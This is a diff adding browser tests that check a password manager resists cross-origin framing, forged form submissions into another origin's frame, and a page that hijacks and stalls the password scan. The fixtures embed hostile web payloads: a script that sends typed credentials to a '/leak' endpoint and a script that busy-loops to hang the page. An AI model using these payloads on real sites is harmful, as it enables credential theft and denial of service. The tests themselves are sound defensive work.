@@ -34,7 +34,9 @@
 #include "settings/PrefSettingsReader.h"
 #include "settings/PrefSpecifier.h"
 #include "kit/ui/TextField.h"
+#include "kit/gtk/WebKitView.h"
 #include "shell/VeskAnalytics.h"
+#include "shell/VeskMultiTabView.h"
 
 // Last: X11 defines names (None, Status) that kit uses.
 #include <gdk/gdkx.h>
@@ -73,6 +75,31 @@ class PasswordsGuiTest : public TabsFixture {
   }
 
   static tolva::VeskPagePasswordDatabase* store() { return tolva::VeskPagePasswordDatabase::sharedInstance(); }
+  // The test server's origin under a host name.
+  std::string origin(const std::string& host = "127.0.0.1") const {
+    return "http://" + host + ":" + std::to_string(server_.port());
+  }
+  static std::string saved(const std::string& site, const char* key) {
+    kit::Ref<kit::MutableDictionary> fields = store()->retrieveByURL(site);
+    auto* value = fields ? fields->get<kit::String>(key) : nullptr;
+    return value ? value->str() : "(none)";
+  }
+  // A login of localhost saved under its origin and, as earlier versions
+  // saved, under the bare host.
+  void seedLocalhostLogin() {
+    kit::Ref<kit::Dictionary> fields(
+        new kit::Dictionary({{"user", kit::str("alice")}, {"pass", kit::str("s3cret")}}));
+    for (const std::string& site : {origin("localhost"), std::string("localhost")}) {
+      store()->updatePassword("pass", fields.get(), site);
+      store()->setSaveOption(site, 3);
+    }
+  }
+  void expectLocalhostLoginKept() {
+    for (const std::string& site : {origin("localhost"), std::string("localhost")}) {
+      EXPECT_EQ(saved(site, "user"), "alice") << site;
+      EXPECT_EQ(saved(site, "pass"), "s3cret") << site;
+    }
+  }
   std::string eval(const std::string& script) const {
     kit::WebView* web = page() ? page()->existingWebView() : nullptr;
     return web ? web->stringByEvaluatingJavaScriptFromString(script) : std::string();
@@ -234,7 +261,7 @@ TEST_F(PasswordsGuiTest, ASavedLoginFormIsFilledInOnTheNextVisit) {
   ASSERT_TRUE(waitUntil([] { return buttonInDialogs("Save Password") != nullptr; }, 10)) << "no offer to save";
   gtk_button_clicked(GTK_BUTTON(buttonInDialogs("Save Password")));
   ASSERT_TRUE(waitUntil([] { return store()->count() == 1; }, 5));
-  EXPECT_EQ(store()->getSaveOption("127.0.0.1"), 3);
+  EXPECT_EQ(store()->getSaveOption(origin()), 3);
   ASSERT_TRUE(waitForTitle("Signed In"));
 
   // The next visit: the saved login is written back into the form.
@@ -247,6 +274,134 @@ TEST_F(PasswordsGuiTest, ASavedLoginFormIsFilledInOnTheNextVisit) {
   saveScreenshot("PasswordsGuiTest.FilledIn");
 
   expectPasswordsStayOutOfTheSettings("s3cret");
+}
+
+// A page of 127.0.0.1 frames the login page of localhost (a different
+// origin): whether the frame loads, is refused (X-Frame-Options) or cannot
+// be reached, the page's own form and script get no field of localhost's
+// login, and the address field keeps naming the page.
+TEST_F(PasswordsGuiTest, AFramingPageGetsNoFieldOfAnotherOriginsLogin) {
+  seedLocalhostLogin();
+  const std::string form =
+      "<form id='signin' action='/signed-in' method='post'><input id='user' name='user' type='text'>"
+      "<input id='pass' name='pass' type='password'></form>";
+  server_.route("GET", "/login", TestResponse::html(html("Sign In", form)));
+  server_.route("GET", "/login-deny", TestResponse::html(html("Sign In", form)).header("X-Frame-Options", "DENY"));
+  server_.route("GET", "/leak", TestResponse::html("ok"));
+  auto framing = [&](const std::string& frame) {
+    // The page's script sends whatever lands in its fields to its own server.
+    return TestResponse::html(html(
+        "Framing",
+        form + "<iframe style='width:600px;height:300px' src='" + frame + "'></iframe>"
+        "<script>setInterval(function(){var u=document.getElementById('user').value,"
+        "p=document.getElementById('pass').value; if (u||p) fetch('/leak?u='+u+'&p='+p);}, 100);</script>"));
+  };
+  server_.route("GET", "/framing", framing(server_.url("localhost", "/login")));
+  server_.route("GET", "/framing-deny", framing(server_.url("localhost", "/login-deny")));
+  server_.route("GET", "/framing-closed", framing("http://localhost:1/login"));
+  for (bool phone : {false, true}) {
+    ASSERT_TRUE(startProgram(server_.url("/framing"), phone));
+    for (const char* path : {"/framing", "/framing-deny", "/framing-closed"}) {
+      if (std::string(path) != "/framing") page()->loadRequest(server_.url(path));
+      ASSERT_TRUE(waitUntil([&] { return page()->location() == server_.url(path); }, 10)) << path;
+      ASSERT_TRUE(waitForTitle("Framing"));
+      if (std::string(path) != "/framing-closed") {
+        const char* framed = std::string(path) == "/framing" ? "/login" : "/login-deny";
+        ASSERT_TRUE(waitUntil([&] { return !server_.requestsFor(framed).empty(); }, 10));
+      }
+      // The frame's load and the page's finish, and a few rounds of its script.
+      const auto until = std::chrono::steady_clock::now() + std::chrono::milliseconds(1200);
+      waitUntil([&] { return std::chrono::steady_clock::now() >= until; }, 5);
+      EXPECT_TRUE(server_.requestsFor("/leak").empty()) << path << ": " << server_.requestsFor("/leak").front().target;
+      EXPECT_EQ(eval("document.getElementById('pass').value"), "") << path;
+      EXPECT_EQ(page()->urlField()->text(), server_.url(path));
+      EXPECT_EQ(page()->location(), server_.url(path));
+      EXPECT_TRUE(kit::ActionSheet::visibleSheets().empty()) << path;
+    }
+    page()->loadRequest(server_.url("/framing"));
+    ASSERT_TRUE(waitUntil([&] { return page()->location() == server_.url("/framing"); }, 10));
+    ASSERT_TRUE(waitForTitle("Framing"));
+    settle();
+    saveScreenshot(std::string("PasswordsGuiTest.FramingPage") + (phone ? "Phone" : "Tablet"));
+    quitProgram();
+  }
+  expectLocalhostLoginKept();
+}
+
+// A form of the framing page submitted into the frame of localhost: any
+// offer is for the page's own origin, and localhost's login stays as it was.
+TEST_F(PasswordsGuiTest, AFormSubmittedIntoAnotherOriginsFrameCannotChangeItsLogin) {
+  seedLocalhostLogin();
+  server_.route("GET", "/login", TestResponse::html(html("Sign In", "<p>frame</p>")));
+  server_.route("POST", "/signed-in", TestResponse::html(html("Signed In", "<p>in</p>")));
+  server_.route("GET", "/framing", TestResponse::html(html(
+      "Framing",
+      "<form id='f' target='inner' action='" + server_.url("localhost", "/signed-in") + "' method='post'>"
+      "<input id='user' name='user' value='mallory'><input id='pass' name='pass' type='password' value='evil'></form>"
+      "<iframe name='inner' src='" + server_.url("localhost", "/login") + "'></iframe>"
+      "<script>window.onload=function(){document.getElementById('f').submit();};</script>")));
+  ASSERT_TRUE(startProgram(server_.url("/framing")));
+  ASSERT_TRUE(waitUntil([&] { return !server_.requestsFor("/signed-in").empty(); }, 10));
+  settle();
+  // Whatever is offered is taken.
+  for (kit::Ref<kit::ActionSheet>& sheet : kit::ActionSheet::visibleSheets()) {
+    EXPECT_EQ(sheet->title().find("localhost"), std::string::npos) << sheet->title();
+    sheet->tapButton(0);
+  }
+  settle();
+  expectLocalhostLoginKept();
+  EXPECT_EQ(page()->urlField()->text(), server_.url("/framing"));
+}
+
+// A page that replaces the walk's functions (read-only), has 4,096 inputs
+// with a getter that spins and keeps its thread busy once its form is
+// submitted: the walk ends within its time and offers nothing, and Ctrl+W
+// closes the tab while the walk waits on the page.
+TEST_F(PasswordsGuiTest, AHostilePasswordWalkEndsWithinItsTimeAndCtrlWClosesTheTab) {
+  const std::string spin = "function(){var t=Date.now();while(Date.now()-t<5000){}return 'x';}";
+  std::string inputs;
+  for (int i = 0; i < 4096; ++i) inputs += "<input id='i" + std::to_string(i) + "' value='v'>";
+  const std::string hostile = html(
+      "Hostile",
+      "<form id='f' action='/signed-in' method='post'><input id='pass' name='pass' type='password' value='pw'>" +
+      inputs + "<button id='go' type='submit'>go</button></form><script>"
+      "['findIdOfFormsWithPassword','findNameOfFormsWithPassword','findNumberOfInputs','getTypeOfInputAtIdx',"
+      "'getValueOfInputAtIdx','getIdOfInputAtIdx','getNameOfInputAtIdx'].forEach(function(n){"
+      "Object.defineProperty(window,n,{value:" + spin + ",writable:false,configurable:false});});"
+      "Object.defineProperty(HTMLInputElement.prototype,'value',{get:" + spin + "});"
+      "document.getElementById('f').addEventListener('submit',function(){setTimeout(function(){"
+      "var t=Date.now();while(Date.now()-t<20000){}},0);});</script>");
+  server_.route("GET", "/hostile", TestResponse::html(hostile));
+  server_.route("POST", "/signed-in", TestResponse::html(html("Signed In", "<p>in</p>")));
+  ASSERT_TRUE(startProgram(server_.url("/hostile")));
+  ASSERT_TRUE(waitForTitle("Hostile"));
+  tolva::VeskMultiTabView* tabs = controller()->multiTab();
+  const size_t before = tabs->tabs().size();
+  controller()->createNewTabWithURL(server_.url("/hostile"));
+  ASSERT_TRUE(waitUntil([&] { return tabs->tabs().size() == before + 1; }, 5));
+  ASSERT_TRUE(waitForTitle("Hostile"));
+
+  // The walk on its own: it gives up within its time, offering nothing.
+  const auto submitted = std::chrono::steady_clock::now();
+  eval("document.getElementById('f').submit()");
+  ASSERT_TRUE(waitUntil([&] { return !server_.requestsFor("/signed-in").empty(); }, 40));
+  const double took = std::chrono::duration<double>(std::chrono::steady_clock::now() - submitted).count();
+  EXPECT_LT(took, 2 * kit::gtk::WebKitView::kScriptTimeout + 20) << "the walk held the page";
+  EXPECT_TRUE(kit::ActionSheet::visibleSheets().empty());
+
+  // Ctrl+W while the walk waits: the tab goes at once.
+  ASSERT_TRUE(waitForTitle("Signed In"));
+  page()->loadRequest(server_.url("/hostile"));
+  ASSERT_TRUE(waitForTitle("Hostile"));
+  ASSERT_TRUE(waitUntil([&] { return eval("document.getElementById('go') ? 'yes' : ''") == "yes"; }, 10));
+  settle();
+  clickElement("go");
+  const auto pressed = std::chrono::steady_clock::now();
+  pressKey(page(), GDK_KEY_w, GDK_CONTROL_MASK);
+  ASSERT_TRUE(waitUntil([&] { return tabs->tabs().size() == before; }, 10)) << "Ctrl+W was held";
+  const double closing = std::chrono::duration<double>(std::chrono::steady_clock::now() - pressed).count();
+  EXPECT_LT(closing, kit::gtk::WebKitView::kScriptTimeout + 1);
+  EXPECT_TRUE(kit::ActionSheet::visibleSheets().empty());
 }
 
 TEST_F(PasswordsGuiTest, APageBehindAnHTTPLoginAsksThroughTheLoginScreen) {
@@ -275,7 +430,7 @@ TEST_F(PasswordsGuiTest, APageBehindAnHTTPLoginAsksThroughTheLoginScreen) {
   ASSERT_TRUE(waitUntil([] { return buttonInDialogs("Save Password") != nullptr; }, 10));
   gtk_button_clicked(GTK_BUTTON(buttonInDialogs("Save Password")));
   ASSERT_TRUE(waitUntil([] { return store()->count() == 1; }, 5));
-  kit::Ref<kit::MutableDictionary> saved = store()->retrieveByURL("127.0.0.1");
+  kit::Ref<kit::MutableDictionary> saved = store()->retrieveByURL(origin());
   ASSERT_TRUE(saved);
   EXPECT_EQ(saved->get<kit::String>("login")->str(), "alice");
   EXPECT_EQ(saved->get<kit::String>("password")->str(), "open sesame");
